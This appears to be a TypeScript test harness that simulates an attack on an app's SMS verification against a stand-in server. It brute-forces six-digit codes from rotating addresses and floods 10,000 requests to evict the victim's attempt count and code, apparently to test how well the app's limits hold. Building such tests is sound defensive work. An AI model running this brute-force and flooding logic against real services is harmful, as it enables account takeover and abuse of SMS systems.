// The SMS flush: a code asked for the victim's number, guessed at until told to wait or spent,
// then 10,000 codes asked for other numbers and guessed wrong once each (from many addresses) to
// push the victim's count and code out, and a new code asked at once. Where the flush erases nothing the guesser waits (the
// stand-in's clock is moved on by the wait), so a day passes in a few minutes. Also: does a
// member's code, and his open QR ticket, outlast 10,000 codes and 10,000 tickets asked by others?
import { addresses, call, flood } from '../net';
import { phase } from './standin';
import { control } from './app';
import { flushAttack } from './flushAttack';

const waitOf = (msg: string): number => Number(/请(\d+)秒后再试/.exec(msg)?.[1] ?? 0);

export function smsPhase(dir: string, realCapS: number) {
  return phase(dir, async (s, start) => {
    start();
    const floodFrom = addresses(31);
    let flushes = 0;
    /** 10,000 codes asked for other numbers, each guessed wrong once: where tables push out
     *  their oldest, the victim's code and his count of wrong codes go */
    const flushCodes = async () => {
      let k = 0;
      await flood(100, () => k < 10_000, async () => {
        const i = k++;
        const mobile = `135${String(flushes * 10_000 + i).padStart(8, '0')}`;
        const address = floodFrom();
        await call(s.url, '/api/user/getZcCode', { json: { mobile }, from: address });
        await call(s.url, '/api/user/register', { json: { mobile, password: 'secret6', code: '000000' }, from: address });
      });
      flushes += 1;
    };

    // a member's code and QR ticket beside a flood of others'
    const member = '13712340001';
    await call(s.url, '/api/user/getZcCode', { json: { mobile: member }, from: '127.0.0.1' });
    const { code } = (await control(s.url, 'smscode', { mobile: member })) as { code: string };
    await flushCodes();
    const codeKept = ((await control(s.url, 'smscode', { mobile: member })) as { code: string }).code === code && code !== '';
    // the ticket is asked right before its flood, which ends well within the ticket's 2 minutes
    const ticket = String((await call(s.url, '/api/pbxz/scuuid', { from: '127.0.0.1' })).body.uuid ?? '');
    let k = 0;
    const t = Date.now();
    await flood(200, () => k++ < 10_000, () => call(s.url, '/api/pbxz/scuuid', { from: floodFrom() }));
    const ticketKept = Date.now() - t < 110_000 ? (await call(s.url, '/api/pbxz/smcx', { json: { uuid: ticket } })).body.type === 2 : false;

    // the flush attack on the victim's number: a code asked when he has none to guess at
    const victim = '13712340000';
    let codes = 0;
    let haveCode = false;
    const attackFrom = addresses(32);
    const day = await flushAttack({
      realCapS,
      async guess() {
        if (!haveCode) {
          const asked = await call(s.url, '/api/user/getZcCode', { json: { mobile: victim }, from: attackFrom() });
          if (asked.body.code !== 0) return { waitS: waitOf(String(asked.body.msg)) || 60 };
          codes += 1;
          haveCode = true;
        }
        const code = String(Math.floor(Math.random() * 1e6)).padStart(6, '0');
        const msg = String((await call(s.url, '/api/user/register', { json: { mobile: victim, password: 'secret6', code }, from: attackFrom() })).body.msg);
        if (msg === '验证码错误') return 'counted';
        const wait = waitOf(msg);
        if (wait) return { waitS: wait };
        // spent or gone: the next guess asks a new code
        haveCode = false;
        return { waitS: 0 };
      },
      flush: flushCodes,
      skip: async (seconds) => {
        if (seconds > 0) await control(s.url, 'signinclock', { ms: seconds * 1000 });
      },
    });
    return { codeKept, ticketKept, codes, ...day };
  });
}
